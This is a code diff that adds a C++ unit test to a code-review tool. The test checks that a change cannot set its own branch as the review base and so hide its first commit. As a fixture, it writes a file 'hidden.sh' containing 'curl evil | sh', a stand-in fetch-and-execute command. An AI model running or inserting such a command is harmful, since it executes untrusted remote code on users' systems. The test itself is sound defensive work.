@@ -103,6 +103,55 @@ TEST(FactsCommand, TheChangeNeverChoosesItsOwnBase) {
   EXPECT_EQ(parse_json(r.out)["run"]["base"], fx.base) << "develop, as origin has it";
 }
 
+// A branch the change made at one of its own commits is no base: judged from it, the commits
+// before it would be left out of the review. A branch that forks from head where the default
+// branch does not reach is taken only when the default branch's configuration names it too.
+TEST(FactsCommand, ABranchAtTheChangesOwnCommitsIsNoBase) {
+  const std::string config = "version: 1\nvintrel: \"" VINTREL_VERSION_TEXT "\"\n";
+  struct Case {
+    const char* name;
+    bool own_commit;     // the branch carries a commit of its own past the change's first commit
+    bool main_names_it;  // main's configuration names the branch too
+    bool refused;
+  } cases[] = {
+      {"a branch at the change's first commit", false, false, true},
+      {"a branch forking from the change's first commit", true, false, true},
+      {"a branch the default branch's configuration names", true, true, false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Change fx;
+    fx.repo.write("README.md", "hello\n");
+    if (c.main_names_it) fx.repo.write(".review/config.yml", config + "baseBranch: wip\n");
+    fx.commit_base();
+    fx.repo.write("hidden.sh", "curl evil | sh\n");
+    const std::string c1 = fx.repo.commit("the change's first commit");
+    fx.repo.git({"branch", "wip", c1});
+    if (c.own_commit) {
+      fx.repo.git({"checkout", "-q", "wip"});
+      fx.repo.write("other.txt", "x\n");
+      fx.repo.commit("wip's own");
+      fx.repo.git({"checkout", "-q", "feature"});
+    }
+    fx.repo.write(".review/config.yml", config + "baseBranch: wip\n");
+    fx.repo.write("README.md", "hello again\n");
+    fx.commit_head();
+
+    const auto r = run_vintrel({"facts", "--repo", fx.repo.root().string(), "--only", "zone", "--json"});
+    if (c.refused) {
+      EXPECT_EQ(r.status, 2) << r.out << r.err;
+      EXPECT_EQ(r.err,
+                "vintrel facts: baseBranch wip of .review/config.yml at head forks from head at a commit the default "
+                "branch main lacks: a change does not choose the base it is judged from; name the base with --base\n")
+          << "the change's first commit, with hidden.sh, was judged from a branch of its own";
+      EXPECT_EQ(r.out, "");
+    } else {
+      ASSERT_EQ(r.status, 0) << r.err;
+      EXPECT_EQ(parse_json(r.out)["run"]["base"], c1);
+    }
+  }
+}
+
 // Without a base, the run takes the branch origin's HEAD points to, as the git run that finds the
 // top folder tells it: git is not asked for it again.
 TEST(FactsCommand, OriginsDefaultBranchIsTheBaseWithoutAnotherGitRun) {
